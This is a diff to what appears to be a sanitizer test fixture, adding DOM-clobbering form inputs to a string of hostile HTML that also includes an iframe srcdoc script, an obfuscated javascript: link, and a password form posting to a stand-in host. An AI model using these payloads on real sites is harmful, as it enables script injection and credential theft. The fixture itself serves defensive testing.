@@ -37,6 +37,7 @@ const HTML = `
   <iframe src="https://boese.example/rahmen" srcdoc="<script>top.gehackt=1</script>"></iframe>
   <object data="https://boese.example/objekt"></object>
   <form action="https://boese.example/kennwort" method="post"><input name="kennwort" autofocus><button>Anmelden</button></form>
+  <form><input name="childNodes"><input name="replaceWith"><img name="body"><img name="querySelectorAll"></form>
   <video src="http://127.0.0.1:9/film" autoplay></video>
   <p><a id="skript" href="java&#10;script:top.gehackt=1">Skript</a>
      <a id="oben" target="_top" ping="https://boese.example/ping" href="https://boese.example/oben">Nach oben</a></p>
